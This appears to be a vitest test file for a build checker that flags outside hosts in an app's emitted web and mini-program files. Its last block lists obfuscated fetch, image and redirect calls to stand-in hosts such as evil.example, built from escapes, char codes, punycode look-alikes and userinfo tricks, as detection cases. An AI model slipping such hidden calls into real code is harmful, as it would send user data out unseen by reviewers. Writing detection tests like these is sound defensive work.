import fs from 'node:fs'
import os from 'node:os'
import path from 'node:path'
import { execFile } from 'node:child_process'
import { afterEach, describe, expect, it } from 'vitest'
import { checkFolder, findAddresses, hostsOfSettings, mapProvidersWithKey, profileHosts } from './check-hosts.mjs'

const dirs: string[] = []
/** A build folder made of the given files. */
function build(files: Record<string, string>): string {
  // mkdtempSync adds random characters to the prefix, so two builds in one test, or two runs at
  // once, get separate folders.
  const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'pelora-hosts-'))
  dirs.push(dir)
  for (const [name, text] of Object.entries(files)) {
    // writeFileSync does not create parent folders, so a name such as 'assets/index.js' needs its
    // folder made first.
    fs.mkdirSync(path.dirname(path.join(dir, name)), { recursive: true })
    fs.writeFileSync(path.join(dir, name), text)
  }
  return dir
}
afterEach(() => {
  // splice(0) hands over the recorded folders and empties the list in one step, so the next test's
  // cleanup starts from nothing.
  for (const d of dirs.splice(0)) fs.rmSync(d, { recursive: true, force: true })
})

const PROD = ['api.pelora.invalid', 'cdn.pelora.invalid']
/**
 * A finding without a host is shown as "(run time)". Leaving out mapProviders passes undefined,
 * which the map test below relies on.
 */
const hostsFound = (dir: string, allowedHosts = PROD, mapProviders?: Set<string>) =>
  checkFolder(dir, { allowedHosts, mapProviders }).findings.map((f) => `${f.file} ${f.host ?? '(run time)'}`)

describe('the host check', () => {
  it('fails on a host the profile does not name and passes on those it names', () => {
    const dir = build({
      'assets/index.js': 'fetch("https://api.pelora.invalid/gray/home");img.src="https://cdn.pelora.invalid/a.png";fetch("https://collect.example.com/t?x=1")',
      'platform/tencentMap.js': 'const u="https://apis.map.qq.com/ws/geocoder/v1/"',
    })
    // Of the four addresses only collect.example.com is reported: two are in PROD, and the map
    // geocoder's address passes although PROD does not hold its host.
    expect(hostsFound(dir)).toEqual(['assets/index.js collect.example.com'])
    expect(hostsFound(dir, [...PROD, 'collect.example.com'])).toEqual([])
  })

  it('tells hosts apart by port', () => {
    const dir = build({ 'a.js': 'const a="http://127.0.0.1:8787/x",b="http://127.0.0.1:9000/y"' })
    expect(hostsFound(dir, ['127.0.0.1:8787'])).toEqual(['a.js 127.0.0.1:9000'])
  })

  it('reads every kind of emitted text file and nothing else', () => {
    const dir = build({
      'app.wxss': '.a{background:url(https://one.example/a.png)}',
      'pages/a.wxml': '<image src="https://two.example/b.png"/>',
      'pages/a.json': '{"u":"https:\\/\\/three.example\\/c"}',
      'index.html': '<link rel="stylesheet" href="//four.example/x.css">',
      'assets/b.css': '.b{background:url( "//five.example/b.png" )}',
      'c.mjs': 'export default "wss://six.example/socket"',
      'notes.txt': 'https://seven.example/',
      'logo.png': 'https://eight.example/',
    })
    // Both lists are sorted because the order in which files are visited is not part of the rule.
    // The .txt and .png files hold full addresses and must still be absent; the .json one must be
    // found although its slashes are escaped.
    expect(hostsFound(dir).sort()).toEqual(
      ['app.wxss one.example', 'pages/a.wxml two.example', 'pages/a.json three.example', 'index.html four.example', 'assets/b.css five.example', 'c.mjs six.example'].sort(),
    )
  })

  it('finds a host spelled with String.fromCharCode, written out or spread from an array', () => {
    const emitted = 'const e=String.fromCharCode(99,100,110,49,46,100,99,108,111,117,100,46,110,101,116,46,99,110);'
    // This form has what a plain decimal list lacks: line breaks, a spread of an empty array
    // between the codes, hexadecimal numbers and a trailing comma. None of them may cut the host
    // short.
    const source = 'const domain = String.fromCharCode(...[\n  99,\n  100,\n  110,\n  ...([]),\n  46,\n  0x65,\n  0x78,\n  46,\n  99,\n  110,\n]);'
    // The codes here spell a whole address, so the result must be the host alone, without scheme
    // and path.
    const address = `const u = String.fromCharCode(${[...'https://seven.example/p'].map((c) => c.charCodeAt(0)).join(', ')})`
    expect(findAddresses(emitted).map((a) => a.host)).toEqual(['cdn1.dcloud.net.cn'])
    expect(findAddresses(source).map((a) => a.host)).toEqual(['cdn.ex.cn'])
    expect(findAddresses(address).map((a) => a.host)).toEqual(['seven.example'])
    // the base64 decoder's calls are arithmetic, not text
    expect(findAddresses('r+=String.fromCharCode(t>>16&255,t>>8&255,255&t)')).toEqual([])
  })

  it('fails on an address whose host is put together at run time', () => {
    const dir = build({ 'common/vendor.js': 'wx.preloadAssets({data:[{src:"https://"+e+"/img/a.png"}]});const b=`https://${host}/x`' })
    // One finding for the joined string and one for the template literal: two hits in the same
    // file are not merged.
    expect(hostsFound(dir)).toEqual(['common/vendor.js (run time)', 'common/vendor.js (run time)'])
    // a test of a prefix is not an address
    expect(findAddresses('if(e.startsWith("https://")||/^https?:\\/\\//.test(e))')).toEqual([])
  })

  it('lets namespace names and texts for people through by their whole address, not by host', () => {
    const dir = build({
      'a.js':
        'document.createElementNS("http://www.w3.org/2000/svg","svg");const x="http://www.w3.org/1999/xlink";' +
        'const i=`https://vuejs.org/error-reference/#runtime-${n}`;fetch("http://www.w3.org/TR/fetched.json");fetch("https://vuejs.org/api.json")',
    })
    // Each host appears both in an exempt address and in a fetch, and only the fetch is reported.
    // The `${n}` after the # does not count as a host put together at run time.
    expect(hostsFound(dir)).toEqual(['a.js www.w3.org', 'a.js vuejs.org'])
  })

  it("lets WeChat's sign-in page through and nothing else on its host", () => {
    const dir = build({
      'a.js': 'location.assign(`https://open.weixin.qq.com/connect/oauth2/authorize?appid=${a}#wechat_redirect`);fetch("https://open.weixin.qq.com/sns/userinfo")',
    })
    expect(hostsFound(dir)).toEqual(['a.js open.weixin.qq.com'])
  })

  it("lets the map providers' loaders through only while the manifest names no key for them", () => {
    const dir = build({ 'a.js': 'const m={qq:"https://map.qq.com/api/js?v=2.exp&",google:"https://maps.googleapis.com/maps/api/js?"}' })
    // No provider set is given here, so both loader addresses pass although neither host is in
    // PROD.
    expect(hostsFound(dir)).toEqual([])
    // amap is listed with an empty key and does not count; qqmap has one and comes out under the
    // name 'qq'.
    const providers = mapProvidersWithKey({ h5: { sdkConfigs: { maps: { qqmap: { key: 'K' }, amap: { key: '' } } } } })
    expect([...providers]).toEqual(['qq'])
    // Only the loader of the provider in the set is reported; the google one still passes.
    expect(hostsFound(dir, PROD, providers)).toEqual(['a.js map.qq.com'])
    // This reads the project's real manifest, so giving a map provider a key there makes this test
    // fail.
    expect([...mapProvidersWithKey(JSON.parse(fs.readFileSync('src/manifest.json', 'utf8')))]).toEqual([])
  })

  it('refuses a folder that is not there', () => {
    // The call is wrapped in a function because checkFolder throws synchronously, and toThrow has
    // to make the call itself to catch that.
    expect(() => checkFolder(path.join(os.tmpdir(), 'pelora-no-such-build'), { allowedHosts: [] })).toThrow(/no build folder/)
  })
})

describe("a profile's hosts", () => {
  it('are those of its own settings', async () => {
    const production = await profileHosts('production')
    // arrayContaining lets the profile hold further hosts; the next check is what keeps the test
    // host out of production.
    expect(production).toEqual(expect.arrayContaining(['api.pelora.invalid', 'cdn.pelora.invalid', 'oss.pelora.invalid', 'www.pelora.invalid']))
    expect(production).not.toContain('test-api.pelora.invalid')
    expect(await profileHosts('test')).toEqual(expect.arrayContaining(['test-api.pelora.invalid', 'dev.pelora.invalid:8080']))
  })

  it('are only the gateway for the local profile', async () => {
    // The match is exact: the gateway's host and port, without its trailing slash, and nothing
    // from any other settings.
    expect(await profileHosts('local', 'http://127.0.0.1:4321/')).toEqual(['127.0.0.1:4321'])
    await expect(profileHosts('staging')).rejects.toThrow(/PELORA_PROFILE/)
  })

  it('are read from nested values', () => {
    // The number and the mail address yield no host, and the port stays part of the nested one.
    expect(hostsOfSettings({ a: 'https://x.example/p', b: { c: 'http://y.example:8080/' }, d: 3, e: 'mail@z.example' }).sort()).toEqual(['x.example', 'y.example:8080'])
  })
})

describe('the command', () => {
  // Resolves even when the command fails, so that a test can compare the exit code instead of
  // catching an error.
  const run = (args: string[], env: Record<string, string> = {}) =>
    new Promise<{ code: number; out: string }>((resolve) => {
      // The given variables are laid over the current environment, so the child keeps the rest of
      // it. On a non-zero exit err.code is the exit code; without an error the code is 0.
      execFile(process.execPath, ['scripts/check-hosts.mjs', ...args], { env: { ...process.env, ...env } }, (err, stdout, stderr) =>
        resolve({ code: err ? Number(err.code ?? 1) : 0, out: stdout + stderr }),
      )
    })

  it('exits 1 and names the file and host, or 0 when every host is allowed', async () => {
    const bad = build({ 'assets/a.js': 'fetch("https://api.pelora.invalid/x");fetch("https://collect.example.com/t")' })
    const failed = await run([bad, 'production'])
    expect(failed.code).toBe(1)
    expect(failed.out).toMatch(/assets\/a\.js: collect\.example\.com/)

    const good = build({ 'assets/a.js': 'fetch("http://127.0.0.1:4555/x")' })
    expect((await run([good, 'local'], { PELORA_GATEWAY: 'http://127.0.0.1:4555' })).code).toBe(0)
    // The same folder passed a moment ago under the local profile with its gateway set; under
    // production that address is not allowed.
    expect((await run([good, 'production'])).code).toBe(1)
    // Leaving out the profile gives 2, which keeps a wrong call apart from the 1 of a forbidden
    // host.
    expect((await run([good])).code).toBe(2)
  })
})

describe('addresses spelled to slip past a text search', () => {
  const GATEWAY = '127.0.0.1:8787'
  // [what, file, text, hosts the check must report]; an empty list: nothing may be reported
  const CASES: [string, string, string, string[]][] = [
    ['a scheme-relative fetch', 'a.js', "fetch('//evil.example/collect')", ['evil.example']],
    ['a scheme-relative URL object', 'a.js', 'const u=new URL("//evil.example/p",location.href)', ['evil.example']],
    ['a scheme-relative picture', 'a.js', 'img.src = `//evil.example/t.gif?x=${n}`', ['evil.example']],
    ['a scheme-relative address after blanks', 'a.js', 'fetch(" //evil.example/x")', ['evil.example']],
    ['slashes as \\u002f', 'a.js', 'fetch("\\u002f\\u002fevil.example/x")', ['evil.example']],
    ['slashes as %2F', 'a.js', 'fetch("%2F%2Fevil.example/x")', ['evil.example']],
    ['slashes as \\x2f', 'a.js', 'fetch("https:\\x2f\\x2fevil.example/x")', ['evil.example']],
    ['slashes as \\u{2f}', 'a.js', 'fetch("https:\\u{2f}\\u{2f}evil.example/x")', ['evil.example']],
    ['a host of \\x escapes', 'a.js', 'fetch("https://\\x65\\x76\\x69\\x6c.example/x")', ['evil.example']],
    ['a host behind an encoded scheme', 'a.js', 'location.href="https%3A%2F%2Fevil.example%2Fx"', ['evil.example']],
    ['slashes as HTML entities', 'index.html', '<a href="&#x2f;&#47;evil.example/x">', ['evil.example']],
    ['a punycode host', 'a.js', 'fetch("https://xn--80ak6aa92e.com/x")', ['xn--80ak6aa92e.com']],
    ['a unicode host', 'a.js', 'fetch("https://例え.テスト/x")', ['xn--r8jz45g.xn--zckzah']],
    ['a look-alike of an allowed host', 'a.js', 'fetch("https://аpi.pelora.invalid/x")', ['xn--pi-6kc.pelora.invalid']],
    ['ideographic dots', 'a.js', 'fetch("https://evil。example/x")', ['evil.example']],
    ['a scheme-relative unicode host', 'a.js', "fetch('//例え.テスト/x')", ['xn--r8jz45g.xn--zckzah']],
    ['a CSS import', 'a.css', "@import '//evil.example/a.css';", ['evil.example']],
    ['a CSS import with double quotes', 'a.css', '@import "//evil.example/a.css" screen;', ['evil.example']],
    ['a CSS image set', 'a.css', '.a{background-image:image-set("//one.example/a.png" 1x,"//two.example/b.png" 2x)}', ['one.example', 'two.example']],
    ['the second srcset entry', 'index.html', '<img srcset="/a.png 1x, //evil.example/b.png 2x">', ['evil.example']],
    ['srcset entries without blanks', 'index.html', '<img srcset="//one.example/a.png 1x,//two.example/b.png 2x">', ['one.example', 'two.example']],
    ['a srcset set from script', 'a.js', 'img.srcset="/a.png 1x, //evil.example/b.png 2x"', ['evil.example']],
    ['a refresh to another site', 'index.html', '<meta http-equiv="refresh" content="0;url=//evil.example/">', ['evil.example']],
    ['a refresh with a quoted address', 'index.html', "<meta http-equiv=\"refresh\" content=\"0; URL='//evil.example/'\">", ['evil.example']],
    ['a web app manifest', 'manifest.webmanifest', '{"start_url":"//evil.example/","icons":[{"src":"https://cdn.example/i.png"}]}', ['evil.example', 'cdn.example']],
    ['userinfo before another host', 'a.js', `fetch("http://${GATEWAY}@evil.example/x")`, ['evil.example']],
    ['userinfo holding an @', 'a.js', `fetch("http://a@${GATEWAY}@evil.example/x")`, ['evil.example']],
    ['scheme-relative userinfo', 'a.js', `fetch("//${GATEWAY}@evil.example/x")`, ['evil.example']],
    // what the app does write, and must keep passing
    ['the gateway', 'a.js', `fetch("http://${GATEWAY}/plr-course/list");fetch("//${GATEWAY}/x")`, []],
    ['the gateway behind a user name', 'a.js', `fetch("http://me@${GATEWAY}/x")`, []],
    ['an @ in the path', 'a.js', `fetch("http://${GATEWAY}/u/@me")`, []],
    ['an allowed host in unicode case', 'a.js', 'fetch("https://API.pelora.invalid/x")', []],
    ['a comment and a bare pair of slashes', 'a.js', 'const a="//";// see example.com\nconst r=/^\\/\\//', []],
    ['a source map note', 'a.js', '//# sourceMappingURL=index.js.map', []],
    ['relative pictures in a srcset', 'index.html', '<img srcset="/a.png 1x, /b.png 2x">', []],
    ['a relative CSS import', 'a.css', '@import "./base.css";.a{background-image:image-set("a.png" 1x)}', []],
    ['a refresh to the same site', 'index.html', '<meta http-equiv="refresh" content="0;url=/home">', []],
    ['a namespace name escaped', 'a.js', 'createElementNS("http:\\u002f\\u002fwww.w3.org/2000/svg","svg")', []],
  ]

  it.each(CASES)('%s', (_what, file, text, hosts) => {
    const dir = build({ [file]: text })
    const found = checkFolder(dir, { allowedHosts: [...PROD, GATEWAY] }).findings.map((f) => f.host)
    expect(found.sort()).toEqual([...hosts].sort())
  })
})
